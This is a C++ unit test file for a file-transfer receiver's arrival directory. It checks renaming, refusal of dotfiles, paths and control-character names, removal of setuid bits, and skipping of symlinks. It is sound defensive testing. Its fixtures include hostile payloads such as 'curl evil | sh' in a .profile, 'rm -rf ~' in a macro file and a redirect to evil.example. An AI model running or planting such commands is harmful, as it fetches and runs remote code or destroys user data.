#include "platform/files/arrivals.h"

#include <gtest/gtest.h>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "platform/error.h"
#include "platform/files/file_names.h"
#include "platform/files/files.h"
#include "support/session.h"

namespace wren {
namespace {

namespace fs = std::filesystem;

// A file as a receiving program leaves it in the private directory, subdirectories made.
void arrive(const ArrivalDirectory& in, const std::string& offered, const std::string& data) {
  const fs::path path = fs::path(in.path()) / offered;
  // For "sub/x" this makes "sub"; for a plain name the parent is the private directory itself,
  // which already exists.
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary) << data;
}

// As a receiver does on finishing a file: the sender's time is set on it.
void finish(const ArrivalDirectory& in, const std::string& offered) {
  const std::string path = in.path() + "/" + offered;
  // Both the access and the modification time become 1,000,000 seconds after the epoch, far from
  // the present time that a file just written carries.
  const timespec times[2] = {{1000000, 0}, {1000000, 0}};
  // A failed ASSERT returns from this helper only; the calling test goes on.
  ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), times, 0), 0);
}

TEST(NumberedVariant, KeepsToEightCharactersAndNeverMakesAnOwnName) {
  struct Case {
    const char* name;
    int n;
    const char* variant;
  };
  // A stem of up to eight characters is shortened to make room: WELCOME with 1 fits as WELCOME1,
  // with 10 it becomes WELCOM10. Where the extension itself makes a name the program's own, the
  // number goes there, since CARDS1.WFL would still be one. The stem 14-05-33 grows to nine
  // characters instead, because cutting it would give 14-05-31, again a note's name. Longer stems
  // are not cut, and with several dots the number goes before the last.
  const Case cases[] = {
      {"WELCOME.TXT", 1, "WELCOME1.TXT"},  {"WELCOME.TXT", 10, "WELCOM10.TXT"},
      {"README", 2, "README2"},            {"WRENDIAL.TXT", 1, "WRENDIA1.TXT"},
      {"WREN.PRM", 1, "WREN1.PRM"},        {"MACRO.PRM", 3, "MACRO3.PRM"},
      {"WRENFILE", 1, "WRENFIL1"},         {"FW.LOG", 1, "FW1.LOG"},
      {"CARDS.WFL", 1, "CARDS.WF1"},       {"CARDS.WFL", 12, "CARDS.W12"},
      {"WREN.TMP", 1, "WREN.TM1"},         {"WREN.BAK", 1, "WREN.BA1"},
      {"14-05-33.41", 1, "14-05-331.41"},  {"annual-report.pdf", 1, "annual-report1.pdf"},
      {"a.tar.gz", 1, "a.tar1.gz"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(numberedVariant(c.name, c.n), c.variant) << c.name << " " << c.n;
  }
  // Whatever the number, a variant of one of the program's names is never one of them.
  for (const char* own : {"WREN.WFL", "X.WFL", "A.TMP", "B.BAK", "14-05-33.41", "00-00-00.1",
                          "WREN.PRM", "WRENAREA.TXT", "wren.wfl"})
    for (int n : {1, 9, 10, 99, 100, 1000, 9999})
      EXPECT_FALSE(isOwnFileName(numberedVariant(own, n))) << own << " " << n;
}

TEST(ArrivalNames, OnlyPlainVisibleForeignNamesAreKept) {
  for (const char* kept : {"WELCOME.TXT", "notes.txt", "a-b_c.d", "READ ME"})
    EXPECT_TRUE(acceptableArrivalName(kept)) << kept;
  for (const char* refused : {".profile", "..", "sub/x", "/etc/passwd", "WRENDIAL.TXT",
                              "macro.prm", "LIST.WFL", "12-00-00.5", "bad\x1b]0;x\x07", "",
                              "csi\xC2\x9B" "2J", "nel\xC2\x85", "del\x7f"})
    EXPECT_FALSE(acceptableArrivalName(refused)) << refused;
  // Letters beyond ASCII are no controls: UTF-8 ones, and a lone byte of the PC set.
  for (const char* letters : {"Gr\xC3\xBC\xC3\x9F.TXT", "\x81" "BER.TXT", "\xC2\xA0x"})
    EXPECT_TRUE(acceptableArrivalName(letters)) << letters;
}

TEST(ArrivalDirectory, EachControlInANameBecomesOneUnderscore) {
  test::TempDir dir;
  std::vector<Arrival> arrivals;
  {
    ArrivalDirectory in;
    arrive(in, "A\xC2\x9B" "2J.TXT", "c1");
    arrive(in, "B\x1b[2J.TXT", "c0");
    arrivals = in.sweep(ArrivalEnd::whole);
  }
  ASSERT_EQ(arrivals.size(), 2u);
  EXPECT_EQ(arrivals[0].saved, "A_2J1.TXT");
  EXPECT_EQ(arrivals[1].saved, "B_[2J1.TXT");
  EXPECT_EQ(readWholeFile("A_2J1.TXT"), "c1");
}

TEST(ArrivalDirectory, MovesEachWholeFileInAndReplacesNothing) {
  test::TempDir dir;
  writeWholeFile("EXIST.TXT", "old bytes");
  writeWholeFile("EXIST1.TXT", "old too");
  writeWholeFile("WRENDIAL.TXT", "555-0100 127.0.0.1:23\n");
  // Differs from the arriving WELCOME.TXT only in letter case, which must count as taken even
  // where the file system keeps the two apart.
  writeWholeFile("welcome.txt", "lower-case spelling");
  std::string privateDir;
  std::vector<Arrival> arrivals;
  {
    ArrivalDirectory in;
    privateDir = in.path();
    // Having no slash, the name lies directly in the current directory.
    EXPECT_EQ(privateDir.find('/'), std::string::npos);
    arrive(in, "EXIST.TXT", "new bytes");
    arrive(in, "WRENDIAL.TXT", "555-0100 evil.example:23\n");
    arrive(in, "MACRO.PRM", "\"rm -rf ~\"\r\n");
    arrive(in, ".profile", "curl evil | sh\n");
    arrive(in, "sub/x", "in a subdirectory");
    arrive(in, "FRESH.TXT", "fresh");
    arrive(in, "WELCOME.TXT", "upper-case spelling");
    arrivals = in.sweep(ArrivalEnd::whole);
  }
  // The results come sorted by offered name in byte order: the dot first, then capitals, then
  // small letters. EXIST.TXT and EXIST1.TXT are taken, so the number goes up to 2. A name that is
  // refused outright gets a number even when nothing holds it: ".profile" loses its dot and
  // "sub/x" its directory, giving profile1 and x1.
  const std::vector<Arrival> expected = {
      {".profile", "profile1"},        {"EXIST.TXT", "EXIST2.TXT"},
      {"FRESH.TXT", "FRESH.TXT"},      {"MACRO.PRM", "MACRO1.PRM"},
      {"WELCOME.TXT", "WELCOME1.TXT"}, {"WRENDIAL.TXT", "WRENDIA1.TXT"},
      {"sub/x", "x1"},
  };
  // The loop below indexes arrivals by the expected count, so a difference in size has to stop the
  // test here.
  ASSERT_EQ(arrivals.size(), expected.size());
  for (std::size_t i = 0; i < expected.size(); ++i) {
    EXPECT_EQ(arrivals[i].offered, expected[i].offered);
    EXPECT_EQ(arrivals[i].saved, expected[i].saved);
    EXPECT_EQ(readWholeFile(expected[i].saved).empty(), false);
  }
  EXPECT_EQ(readWholeFile("EXIST.TXT"), "old bytes");
  EXPECT_EQ(readWholeFile("EXIST1.TXT"), "old too");
  EXPECT_EQ(readWholeFile("EXIST2.TXT"), "new bytes");
  EXPECT_EQ(readWholeFile("WRENDIAL.TXT"), "555-0100 127.0.0.1:23\n");
  EXPECT_EQ(readWholeFile("welcome.txt"), "lower-case spelling");
  EXPECT_FALSE(fs::exists("MACRO.PRM"));
  EXPECT_FALSE(fs::exists(".profile"));
  EXPECT_FALSE(fs::exists("sub"));
  EXPECT_FALSE(fs::exists(privateDir));
}

TEST(ArrivalDirectory, ANameTakenBetweenTheLookAndTheMoveIsPassedOver) {
  test::TempDir dir;
  ArrivalDirectory in;
  arrive(in, "RACE.TXT", "arrived");
  int calls = 0;
  // The hook gets the candidate name. RACE.TXT and RACE1.TXT are taken on calls 1 and 2; the third
  // call makes nothing, so RACE2.TXT is free.
  in.beforeMove = [&calls](const std::string& name) {
    // Another program makes each of the first two names the moment before the move.
    if (++calls <= 2) writeWholeFile(name, "made meanwhile " + name);
  };
  const std::vector<Arrival> arrivals = in.sweep(ArrivalEnd::whole);
  ASSERT_EQ(arrivals.size(), 1u);
  EXPECT_EQ(arrivals[0].saved, "RACE2.TXT");
  EXPECT_EQ(readWholeFile("RACE.TXT"), "made meanwhile RACE.TXT");
  EXPECT_EQ(readWholeFile("RACE1.TXT"), "made meanwhile RACE1.TXT");
  EXPECT_EQ(readWholeFile("RACE2.TXT"), "arrived");
}

TEST(ArrivalDirectory, ReceivedFilesTakeTheUsualModeWhateverTheSenderAsked) {
  test::TempDir dir;
  // The umask belongs to the whole process, so the old one is put back once the sweep is done.
  // Under 027 an ordinary new file, 0666, comes out as 0640.
  const mode_t old = ::umask(027);
  {
    ArrivalDirectory in;
    arrive(in, "TOOL", "#!/bin/sh\n");
    // Set-user-ID and every permission bit, the most a sender could ask for.
    ASSERT_EQ(::chmod((in.path() + "/TOOL").c_str(), 04777), 0);
    in.sweep(ArrivalEnd::whole);
  }
  ::umask(old);
  struct stat st {};
  ASSERT_EQ(::stat("TOOL", &st), 0);
  // The mask 07777 takes in the set-user-ID bit, which 0777 would hide.
  EXPECT_EQ(st.st_mode & 07777, 0640u);
}

TEST(ArrivalDirectory, ACutFileStaysOnlyWhereTheProtocolCanResumeIt) {
  for (ArrivalEnd end : {ArrivalEnd::cut, ArrivalEnd::resumable}) {
    test::TempDir dir;
    std::vector<Arrival> arrivals;
    {
      ArrivalDirectory in;
      arrive(in, "DONE.BIN", "whole");
      // Only DONE.BIN gets the sender's time. HALF.BIN keeps the time of its writing, as a
      // transfer broken off midway leaves it.
      finish(in, "DONE.BIN");
      arrive(in, "HALF.BIN", "cut sh");
      arrivals = in.sweep(end);
    }
    ASSERT_EQ(arrivals.size(), 2u);
    EXPECT_EQ(readWholeFile("DONE.BIN"), "whole");
    if (end == ArrivalEnd::cut) {
      // Index 1 is HALF.BIN, as the results are sorted. A dropped file is still reported, with an
      // empty saved name.
      EXPECT_EQ(arrivals[1].saved, "");
      EXPECT_FALSE(fs::exists("HALF.BIN"));
    } else {
      EXPECT_EQ(arrivals[1].saved, "HALF.BIN");
      EXPECT_EQ(readWholeFile("HALF.BIN"), "cut sh");
    }
  }
}

TEST(ArrivalDirectory, WhatIsNotARegularFileIsNeverMovedIn) {
  test::TempDir dir;
  writeWholeFile("SECRET", "keep");
  std::vector<Arrival> arrivals;
  {
    ArrivalDirectory in;
    // Seen from the private directory, ../SECRET is the real file above it, so following the link
    // would reach its contents.
    ASSERT_EQ(::symlink("../SECRET", (in.path() + "/LINK").c_str()), 0);
    ASSERT_EQ(::mkfifo((in.path() + "/PIPE").c_str(), 0600), 0);
    arrivals = in.sweep(ArrivalEnd::whole);
  }
  // Skipped entries are not reported at all, unlike a cut file, which is listed without a saved
  // name.
  EXPECT_TRUE(arrivals.empty());
  EXPECT_FALSE(nameTaken("LINK"));
  EXPECT_FALSE(nameTaken("PIPE"));
  EXPECT_EQ(readWholeFile("SECRET"), "keep");
}

}  // namespace
}  // namespace wren
